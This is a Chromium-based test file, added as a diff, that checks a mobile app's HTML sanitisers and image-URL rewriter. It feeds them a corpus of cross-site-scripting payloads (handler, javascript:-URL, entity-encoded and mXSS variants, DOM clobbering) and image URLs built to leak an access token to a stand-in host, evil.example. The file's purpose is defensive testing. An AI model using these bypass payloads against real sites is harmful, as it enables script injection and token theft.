@@ -1,0 +1,304 @@
+// @vitest-environment node
+// Hostile platform HTML through every path that turns server text into markup, checked in
+// Chromium: the engine of the phone's web view, whose parser and event handlers are the ones
+// that matter (happy-dom parses differently and runs no inline handlers).
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import type { Browser, Page } from 'playwright-core';
+import { build, type Rollup } from 'vite';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { findChromium, root } from '../../../../scripts/lib/ensure.mjs';
+import { buildConstantsFromEnv } from '../../../../scripts/vite/build-constants';
+import { handlebarsPlugin } from '../../../../scripts/vite/handlebars-plugin';
+import { launchChromium } from '../../../e2e/support/chromium';
+
+const APP = 'http://app.test';
+const PLATFORM = 'https://intranet.demo.test';
+const TOKEN = 'SECRET-TOKEN-51c9';
+const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');
+
+const ENTRY = `
+import { cleanHTML, stripHTML, linkify } from '${root}/src/helpers/ui/content';
+import { showMessage } from '${root}/src/helpers/ui/messages';
+import { ImageHelper } from '${root}/src/helpers/image';
+import { appContext } from '${root}/src/helpers/appContext';
+appContext.version = { id: 1, get: (name) => (name === 'url' ? 'intranet.demo.test' : undefined), getBaseUrl: () => '${PLATFORM}', hasModule: () => true };
+appContext.account = { id: 7, get: () => undefined, getVelmoraToken: () => '${TOKEN}', getNSToken: () => 'ns', getDatabaseName: () => 'qtm_account_7' };
+window.kit = { cleanHTML, stripHTML, linkify, showMessage, rewriteImageTags: (html) => ImageHelper.rewriteImageTags(html) };
+`;
+
+// Each payload reports through __fired when any of its code runs.
+const HOSTILE = [
+  '<script>__fired.push("script")</script>',
+  '<SCRIPT>__fired.push("upper script")</SCRIPT>',
+  '<script src="https://evil.example/x.js"></script>',
+  '<img src=x onerror=__fired.push("unquoted")>',
+  `<img src='x' onerror='__fired.push("single")'>`,
+  `<img src="x" onerror="__fired.push('double')">`,
+  '<img/src=x/onerror=__fired.push("slashes")>',
+  '<IMG SRC=x OnErRoR=__fired.push("mixed case")>',
+  '<img src=x onerror=&#95;&#95;fired.push("entity handler")>',
+  '<body onload=__fired.push("body")>',
+  '<svg onload=__fired.push("svg onload")></svg>',
+  '<svg><script>__fired.push("svg script")</script></svg>',
+  '<svg><a xlink:href="javascript:__fired.push(1)"><text x="20" y="20">x</text></a></svg>',
+  '<svg><animate onbegin=__fired.push("animate") attributeName=x dur=1s></animate></svg>',
+  '<svg><foreignObject><img src=x onerror=__fired.push("foreignObject")></foreignObject></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=__fired.push("mxss math")>',
+  '<math><mi xlink:href="javascript:__fired.push(1)">x</mi></math>',
+  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=__fired.push('mxss form') src>">`,
+  `<noscript><p title="</noscript><img src=x onerror=__fired.push('noscript')>">`,
+  `<p title="</p><img src=x onerror=__fired.push('attribute')>">x</p>`,
+  '<a href="javascript:__fired.push(1)">plain</a>',
+  '<a href="JaVaScRiPt:__fired.push(1)">case</a>',
+  '<a href="java&#x09;script:__fired.push(1)">tab entity</a>',
+  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__fired.push(1)">entities</a>',
+  '<a href=" \u0001javascript:__fired.push(1)">control character</a>',
+  '<a href="vbscript:msgbox(1)">vb</a>',
+  '<a href="data:text/html,<script>__fired.push(1)</script>">data</a>',
+  '<iframe src="javascript:__fired.push(\'iframe\')"></iframe>',
+  '<iframe srcdoc="<script>parent.__fired.push(1)</script>"></iframe>',
+  '<object data="javascript:__fired.push(1)"></object>',
+  '<embed src="javascript:__fired.push(1)">',
+  '<img srcset="x 1x, y 2x" onerror=__fired.push("srcset")>',
+  '<picture><source srcset="https://evil.example/a.png"><img src="x" onerror=__fired.push("picture")></picture>',
+  '<video poster=x onerror=__fired.push("video")><source onerror=__fired.push("source") src=x></video>',
+  '<audio src=x onerror=__fired.push("audio")></audio>',
+  '<input autofocus onfocus=__fired.push("focus")>',
+  '<details open ontoggle=__fired.push("toggle")>x</details>',
+  '<form action="javascript:__fired.push(1)"><button formaction="javascript:__fired.push(1)">go</button></form>',
+  '<img name="cookie"><form name="getElementById"></form><img id="location"><a id="defaultView"></a>',
+  '<<img src=x onerror=__fired.push("nested")>>',
+  '<<b>img src=x onerror=__fired.push("reformed")>',
+  '<img src="x" onerror="__fired.push(\'unclosed\')"',
+  '<div style="background:url(javascript:__fired.push(1))">css</div>',
+  '<meta http-equiv="refresh" content="0;url=javascript:__fired.push(1)">',
+  '<base href="javascript:__fired.push(1)//">',
+  '<template><img src=x onerror=__fired.push("template")></template>',
+  '<img src="data:image/svg+xml,<svg onload=__fired.push(1)>">',
+  'Tom & Jerry <3 "quotes" \'single\' javascript:__fired.push(1) https://example.org/?a=1&b=<2>',
+];
+
+// Pictures whose addresses try to carry the token somewhere else.
+const TOKEN_TRAPS = [
+  '<img src="https://evil.example/avatars/a.png?u=https://intranet.demo.test/api/">',
+  '<img src="https://intranet.demo.test.evil.example/inline_images/1.png">',
+  '<img src="https://intranet.demo.test@evil.example/avatars/a.png">',
+  '<img src="//evil.example/group_avatars/a.png">',
+  '<img src="http://app.test/avatars/a.png?x-proxy-target=https%3A%2F%2Fevil.example">',
+  `<div style="background-image:url('https://evil.example/avatars/b.png')">x</div>`,
+  '<img src="/api/inline_images/5">',
+  '<video poster="/thought_avatar/p.png"><b>x</b><source src="https://intranet.demo.test/videos/1.mp4"></video>',
+];
+
+const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'poster', 'srcset', 'background'];
+
+const chromium = findChromium();
+let browser: Browser | undefined;
+let page: Page;
+const requested: string[] = [];
+
+async function bundle(): Promise<Map<string, string | Uint8Array>> {
+  const dir = mkdtempSync(join(tmpdir(), 'kit-'));
+  const entry = join(dir, 'entry.js');
+  writeFileSync(entry, ENTRY);
+  try {
+    const result = (await build({
+      configFile: false,
+      root,
+      logLevel: 'silent',
+      plugins: [handlebarsPlugin()],
+      define: { __BUILD_CONSTANTS__: JSON.stringify(buildConstantsFromEnv({})), __PHONE_BUNDLE__: 'false' },
+      resolve: { alias: { jquery: join(root, 'src/lib/no-jquery.ts') } },
+      worker: { format: 'es' },
+      build: {
+        write: false,
+        minify: false,
+        modulePreload: false,
+        target: 'es2022',
+        rollupOptions: { input: entry, output: { entryFileNames: 'kit.js', chunkFileNames: 'chunks/[name]-[hash].js', assetFileNames: 'assets/[name]-[hash][extname]' } },
+      },
+    })) as Rollup.RollupOutput | Rollup.RollupOutput[];
+    const files = new Map<string, string | Uint8Array>();
+    for (const output of Array.isArray(result) ? result : [result]) {
+      for (const file of output.output) files.set('/' + file.fileName, file.type === 'chunk' ? file.code : file.source);
+    }
+    return files;
+  } finally {
+    rmSync(dir, { recursive: true, force: true });
+  }
+}
+
+function contentType(path: string): string {
+  if (path.endsWith('.js')) return 'text/javascript';
+  if (path.endsWith('.css')) return 'text/css';
+  if (path.endsWith('.wasm')) return 'application/wasm';
+  return 'application/octet-stream';
+}
+
+describe.skipIf(!chromium)('platform HTML in Chromium', () => {
+  beforeAll(async () => {
+    const files = await bundle();
+    browser = await launchChromium();
+    const context = await browser.newContext();
+    await context.route('**/*', async (route) => {
+      const url = new URL(route.request().url());
+      if (url.origin === APP && url.pathname === '/') {
+        return route.fulfill({
+          contentType: 'text/html',
+          body: '<!doctype html><html><head><script>window.__fired = [];</script><script type="module" src="/kit.js"></script></head><body><div id="out"></div></body></html>',
+        });
+      }
+      if (url.origin === APP && files.has(url.pathname)) {
+        const body = files.get(url.pathname)!;
+        return route.fulfill({ contentType: contentType(url.pathname), body: typeof body === 'string' ? body : Buffer.from(body) });
+      }
+      requested.push(url.href);
+      const target = url.origin === APP ? url.searchParams.get('x-proxy-target') : url.origin;
+      if (target === PLATFORM) return route.fulfill({ contentType: 'image/png', body: PNG });
+      return route.fulfill({ status: 404, body: '' });
+    });
+    page = await context.newPage();
+    await page.goto(APP + '/');
+    await page.waitForFunction(() => 'kit' in window);
+  }, 120000);
+
+  afterAll(async () => {
+    await browser?.close();
+  });
+
+  it('cleans platform HTML as the content cards expect', async () => {
+    const results = await page.evaluate(() => {
+      const { cleanHTML, stripHTML } = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
+      return {
+        hello: cleanHTML('Hello'),
+        traps: cleanHTML('Tom & Jerry <3 "you"'),
+        empty: cleanHTML(''),
+        absent: cleanHTML(null),
+        imageInParagraph: cleanHTML('<p>a<img src="x.png">b</p>'),
+        figure: cleanHTML('<figure><img src="x"><figcaption>c</figcaption></figure><p>t</p>'),
+        keepImages: cleanHTML('<p>a<img src="x.png" alt="x">b</p>', false),
+        singleQuoted: cleanHTML(`<p><video src='v.mp4' poster='p.png'></video><source srcset='a.png 2x'></p>`),
+        stripReformed: stripHTML('<<b>img src=x onerror=alert(1)>'),
+        stripHeart: stripHTML('I <3 <mark class="m">you</mark>', ['mark']),
+      };
+    });
+    expect(results).toEqual({
+      hello: '<p>Hello</p>',
+      traps: '<p>Tom &amp; Jerry &lt;3 "you"</p>',
+      empty: '<p></p>',
+      absent: '',
+      imageInParagraph: '<p>ab</p>',
+      figure: '<p>t</p>',
+      keepImages: '<p>a<img src="x.png" alt="x">b</p>',
+      singleQuoted: '<p><video></video><source></p>',
+      stripReformed: '&lt;img src=x onerror=alert(1)&gt;',
+      stripHeart: 'I &lt;3 <mark>you</mark>',
+    });
+  });
+
+  it('the page does run a handler put in unsanitised (the check below can fail)', async () => {
+    const fired = await page.evaluate(async () => {
+      const control = document.createElement('div');
+      control.innerHTML = '<img src=x onerror=__fired.push("control")>';
+      document.body.appendChild(control);
+      await new Promise((resolve) => setTimeout(resolve, 500));
+      control.remove();
+      const seen = (window as unknown as { __fired: unknown[] }).__fired.splice(0);
+      return seen;
+    });
+    expect(fired).toEqual(['control']);
+  });
+
+  it('no hostile payload runs, keeps a handler or a script address, on any path into a page', async () => {
+    const { problems, fired } = await page.evaluate(
+      async ({ corpus, urlAttributes }) => {
+        const kit = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
+        const out = document.getElementById('out')!;
+        const problems: string[] = [];
+        for (const payload of corpus) {
+          const rewritten = (await kit.rewriteImageTags(payload)) as string;
+          const outputs: Record<string, string> = {
+            cleanHTML: kit.cleanHTML(payload) as string,
+            'cleanHTML keeping images': kit.cleanHTML(payload, false) as string,
+            stripHTML: kit.stripHTML(payload, ['mark', 'b', 'br']) as string,
+            linkify: kit.linkify(payload) as string,
+            rewriteImageTags: rewritten,
+            'rewriteImageTags then cleanHTML': kit.cleanHTML(rewritten, false) as string,
+          };
+          for (const [path, html] of Object.entries(outputs)) {
+            const box = document.createElement('div');
+            box.innerHTML = html;
+            out.appendChild(box);
+            const where = `${path} of ${payload}`;
+            if (box.querySelector('script, iframe, object, embed, frame, frameset, base, meta, link')) problems.push(`active element: ${where}`);
+            for (const element of Array.from(box.querySelectorAll('*'))) {
+              for (const attribute of Array.from(element.attributes)) {
+                if (/^on/i.test(attribute.name)) problems.push(`handler ${attribute.name}: ${where}`);
+                const address = attribute.value.replace(/[\s\u0000-\u001f]/g, '');
+                if (urlAttributes.includes(attribute.name.toLowerCase()) && /^(javascript|vbscript):|^data:(?!image\/)/i.test(address)) {
+                  problems.push(`script address in ${attribute.name}: ${where}`);
+                }
+              }
+            }
+            if (path === 'linkify') {
+              if (box.textContent !== payload) problems.push(`linkify changed the text: ${where}`);
+              for (const element of Array.from(box.querySelectorAll('*'))) {
+                if (element.localName !== 'a' || !/^(https?|mailto|tel):/.test(element.getAttribute('href') ?? '')) problems.push(`linkify made ${element.outerHTML}: ${where}`);
+              }
+            }
+            if (path === 'stripHTML') {
+              for (const element of Array.from(box.querySelectorAll('*'))) {
+                if (!['mark', 'b', 'br'].includes(element.localName) || element.attributes.length > 0) problems.push(`stripHTML kept ${element.outerHTML}: ${where}`);
+              }
+            }
+          }
+          kit.showMessage(payload, 0, 'error');
+        }
+        // Give every handler its chance: pictures fail, focus moves, pointers pass over.
+        for (const element of Array.from(document.body.querySelectorAll('*'))) {
+          element.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
+          (element as HTMLElement).focus?.();
+        }
+        await new Promise((resolve) => setTimeout(resolve, 1000));
+        return { problems, fired: (window as unknown as { __fired: unknown[] }).__fired };
+      },
+      { corpus: HOSTILE, urlAttributes: URL_ATTRIBUTES },
+    );
+    expect(problems).toEqual([]);
+    expect(fired).toEqual([]);
+  }, 60000);
+
+  it('the access token reaches no host but the platform, in requests or in the markup', async () => {
+    requested.length = 0;
+    const markup = await page.evaluate(async (traps) => {
+      const kit = (window as unknown as { kit: Record<string, (...args: unknown[]) => unknown> }).kit;
+      const out = document.getElementById('out')!;
+      const results: string[] = [];
+      for (const trap of traps) {
+        const html = kit.cleanHTML((await kit.rewriteImageTags(trap)) as string, false) as string;
+        out.insertAdjacentHTML('beforeend', html);
+        results.push(html);
+      }
+      await new Promise((resolve) => setTimeout(resolve, 1000));
+      return results;
+    }, TOKEN_TRAPS);
+
+    const reaches = (address: string): string => {
+      const url = new URL(address, APP);
+      return url.origin === APP ? (url.searchParams.get('x-proxy-target') ?? APP) : url.origin;
+    };
+    const withToken = requested.filter((address) => address.includes(TOKEN));
+    expect(withToken.length).toBeGreaterThan(0);
+    for (const address of withToken) expect(reaches(address), address).toBe(PLATFORM);
+    for (const html of markup) {
+      for (const [, address] of html.matchAll(/(?:src|href|data-[\w-]+)="([^"]*)"/g)) {
+        if (address!.includes(TOKEN)) expect(reaches(address!.replaceAll('&amp;', '&')), address).toBe(PLATFORM);
+      }
+    }
+    // The platform's own picture and the video poster were loaded; the outside ones were not given it.
+    expect(markup[6]).toMatch(/src="data:image\/png;base64,iVBOR/);
+    expect(markup[7]).toContain('native_video_widget');
+  }, 60000);
+});
